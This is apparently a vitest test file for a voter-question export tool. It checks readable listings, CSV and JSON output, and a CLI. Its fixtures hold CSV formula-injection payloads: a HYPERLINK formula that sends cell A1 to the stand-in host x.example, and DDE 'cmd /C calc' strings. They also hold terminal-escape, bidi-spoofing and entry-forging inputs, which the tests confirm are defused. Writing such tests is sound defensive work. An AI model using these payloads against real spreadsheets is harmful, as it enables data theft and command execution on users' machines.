import { execFile } from 'node:child_process';
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { promisify } from 'node:util';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { formatCsv, formatJson, formatReadable } from './export.ts';
import { openQuestionStore, type StoredQuestion } from '../store/index.ts';

const NEWER: StoredQuestion = {
  id: 2,
  receivedAt: '2024-03-02T08:30:00.000Z',
  a: 'a',
  name: 'Şule "Şu" Çınar',
  email: 'sule@örnek.tr',
  question: 'Su, ne zaman?\nİkinci satır\r\nüçüncü',
};
const OLDER: StoredQuestion = {
  id: 1,
  receivedAt: '2024-03-01T21:05:09.123Z',
  a: 'a',
  name: '',
  email: '',
  question: 'renk \u001b[31mkırmızı\u001b[0m 🎉',
};

const FORMULAS: StoredQuestion = {
  id: 3,
  receivedAt: '2024-03-03T10:00:00.000Z',
  a: 'a',
  name: '=HYPERLINK("http://x.example/?"&A1,"tıkla")',
  email: "+cmd|' /C calc'!A0",
  question: "@SUM(1+1)*cmd|' /C calc'!A0",
};

describe('readable listing', () => {
  const text = formatReadable([NEWER, OLDER]);

  it('shows time, name, e-mail and question of each, in the order given', () => {
    expect(text).toBe(
      [
        '#2  2024-03-02T08:30:00.000Z',
        'Name:     Şule "Şu" Çınar',
        'E-mail:   sule@örnek.tr',
        'Question: Su, ne zaman?',
        '          İkinci satır',
        '          üçüncü',
        '',
        '#1  2024-03-01T21:05:09.123Z',
        'Name:     (empty)',
        'E-mail:   (empty)',
        'Question: renk \\u{1b}[31mkırmızı\\u{1b}[0m 🎉',
        '',
        '2 question(s)',
        '',
      ].join('\n'),
    );
  });

  it('ends with what erasures took, by count and receipt times', () => {
    const erasures = [
      {
        at: '2024-06-29T21:00:00.000Z',
        reason: 'retention' as const,
        count: 12,
        firstReceivedAt: '2024-01-05T09:00:00.000Z',
        lastReceivedAt: '2024-03-31T20:00:00.000Z',
      },
      {
        at: '2024-07-02T10:00:00.000Z',
        reason: 'request' as const,
        count: 1,
        firstReceivedAt: '2024-04-02T08:00:00.000Z',
        lastReceivedAt: '2024-04-02T08:00:00.000Z',
      },
    ];
    const tail = [
      '',
      'Erased 2024-06-29T21:00:00.000Z (retention period): 12 question(s) received ' +
        '2024-01-05T09:00:00.000Z to 2024-03-31T20:00:00.000Z',
      "Erased 2024-07-02T10:00:00.000Z (voter's request): 1 question(s) received " +
        '2024-04-02T08:00:00.000Z to 2024-04-02T08:00:00.000Z',
      '',
    ].join('\n');
    expect(formatReadable([NEWER, OLDER], erasures)).toBe(text + tail);
    expect(formatReadable([], erasures)).toBe('No questions stored.\n' + tail);
  });

  it('cannot print an entry of its own through a name with line breaks', () => {
    const fake = {
      ...OLDER,
      id: 3,
      name: 'Ali\n\n#999  2024-03-01T00:00:00.000Z\nName:     Sahte',
    };
    const lines = formatReadable([fake]).split('\n');
    expect(lines.filter((line) => line.startsWith('#'))).toEqual(['#3  2024-03-01T21:05:09.123Z']);
    expect(lines[1]).toBe(
      'Name:     Ali\\u{a}\\u{a}#999  2024-03-01T00:00:00.000Z\\u{a}Name:     Sahte',
    );
  });

  it.each([
    ['a right-to-left override', 'abc\u202Egpj.exe', 'abc\\u{202e}gpj.exe'],
    ['isolates and marks', '\u2067x\u2069\u200F\u061C', '\\u{2067}x\\u{2069}\\u{200f}\\u{61c}'],
    [
      'invisible characters',
      'a\u200Bb\u2060c\uFEFFd\u00ADe',
      'a\\u{200b}b\\u{2060}c\\u{feff}d\\u{ad}e',
    ],
    ['line and paragraph separators', 'a\u2028b\u2029c\u0085d', 'a\\u{2028}b\\u{2029}c\\u{85}d'],
    ['a carriage return', 'a\rb', 'a\\u{d}b'],
    ['a joiner outside an emoji sequence', 'a\u200Db', 'a\\u{200d}b'],
    ['an emoji sequence, kept', 'aile 👨‍👩‍👧 🏳️‍🌈', 'aile 👨‍👩‍👧 🏳️‍🌈'],
    ['a tab, kept', 'a\tb', 'a\tb'],
  ])('shows %s in a name and an e-mail as escapes', (_label, value, shown) => {
    const text = formatReadable([{ ...OLDER, name: value, email: value, question: value }]);
    expect(text).toContain(`Name:     ${shown}\n`);
    expect(text).toContain(`E-mail:   ${shown}\n`);
    expect(text).toContain(`Question: ${shown}\n`);
  });

  it('says so when there is nothing', () => {
    expect(formatReadable([])).toBe('No questions stored.\n');
  });
});

describe('exports', () => {
  it('writes RFC 4180 CSV with CRLF records and quoted fields', () => {
    expect(formatCsv([NEWER, OLDER])).toBe(
      'id,received_at,name,email,question\r\n' +
        '2,2024-03-02T08:30:00.000Z,"Şule ""Şu"" Çınar",sule@örnek.tr,"Su, ne zaman?\nİkinci satır\r\nüçüncü"\r\n' +
        '1,2024-03-01T21:05:09.123Z,,,renk \u001b[31mkırmızı\u001b[0m 🎉\r\n',
    );
  });

  it.each([
    ['=1+1', "'=1+1"],
    ['+90 555', "'+90 555"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\t=1', "'\t=1"],
    ['\r=1', `"'\r=1"`],
    ['a=1', 'a=1'],
    [' =1', ' =1'],
    ['', ''],
  ])('makes the field %j safe for a spreadsheet', (value, field) => {
    const csv = formatCsv([{ ...OLDER, question: value }]);
    expect(csv.split('\r\n')[1]).toBe(`1,2024-03-01T21:05:09.123Z,,,${field}`);
  });

  it('prefixes formulas in every column, and gives them exactly when raw', () => {
    expect(formatCsv([FORMULAS]).split('\r\n')[1]).toBe(
      `3,2024-03-03T10:00:00.000Z,"'=HYPERLINK(""http://x.example/?""&A1,""tıkla"")",` +
        `'+cmd|' /C calc'!A0,'@SUM(1+1)*cmd|' /C calc'!A0`,
    );
    expect(formatCsv([FORMULAS], { raw: true }).split('\r\n')[1]).toBe(
      `3,2024-03-03T10:00:00.000Z,"=HYPERLINK(""http://x.example/?""&A1,""tıkla"")",` +
        `+cmd|' /C calc'!A0,@SUM(1+1)*cmd|' /C calc'!A0`,
    );
  });

  it('writes JSON that reads back to the same values', () => {
    const parsed = JSON.parse(formatJson([NEWER, OLDER])) as unknown;
    expect(parsed).toEqual(
      [NEWER, OLDER].map(({ id, receivedAt, name, email, question }) => ({
        id,
        receivedAt,
        name,
        email,
        question,
      })),
    );
  });
});

describe('npm run questions', () => {
  // Node with tsx's loader, as the npm script runs it, without npx finding tsx each time. Each
  // run is a process of its own: the limits only guard against a hang on a busy machine.
  const execute = promisify(execFile);
  const cli = join(import.meta.dirname, 'cli.ts');
  const questions = (args: string[], database: string) =>
    execute(process.execPath, ['--import', import.meta.resolve('tsx'), cli, ...args], {
      env: { ...process.env, QUESTIONS_DB: database },
    });
  const LIMIT = 120_000;
  let dir: string;
  let file: string;

  beforeAll(async () => {
    dir = mkdtempSync(join(tmpdir(), 'questions-cli-'));
    file = join(dir, 'q.sqlite');
    const store = await openQuestionStore(file);
    await store.add({ ...FORMULAS });
    await store.add({ ...OLDER });
    await store.add({ ...NEWER });
    await store.close();
  }, LIMIT);
  afterAll(() => rmSync(dir, { recursive: true, force: true }));

  it(
    'exports the database named by QUESTIONS_DB as JSON, newest first',
    async () => {
      const json = await questions(['--json'], file);
      expect((JSON.parse(json.stdout) as { name: string }[]).map((q) => q.name)).toEqual([
        NEWER.name,
        OLDER.name,
        FORMULAS.name,
      ]);
    },
    LIMIT,
  );

  it(
    'exports CSV with formulas defused, and as they are with --raw',
    async () => {
      const csv = await questions(['--csv'], file);
      expect(csv.stdout.split('\r\n')[1]).toMatch(/^3,2024-03-02T08:30:00.000Z,"Şule/);
      expect(csv.stdout).toContain(`,"'=HYPERLINK(`);
      const raw = await questions(['--csv', '--raw'], file);
      expect(raw.stdout).toContain(`,"=HYPERLINK(`);
    },
    LIMIT,
  );

  it(
    'prints the questions for a person by default',
    async () => {
      const readable = await questions([], file);
      expect(readable.stdout).toContain('3 question(s)');
    },
    LIMIT,
  );

  it(
    'refuses --raw alone, and a database that does not exist',
    async () => {
      await expect(questions(['--raw'], file)).rejects.toMatchObject({ code: 2 });
      await expect(questions([], join(dir, 'absent.sqlite'))).rejects.toMatchObject({ code: 1 });
    },
    LIMIT,
  );
});
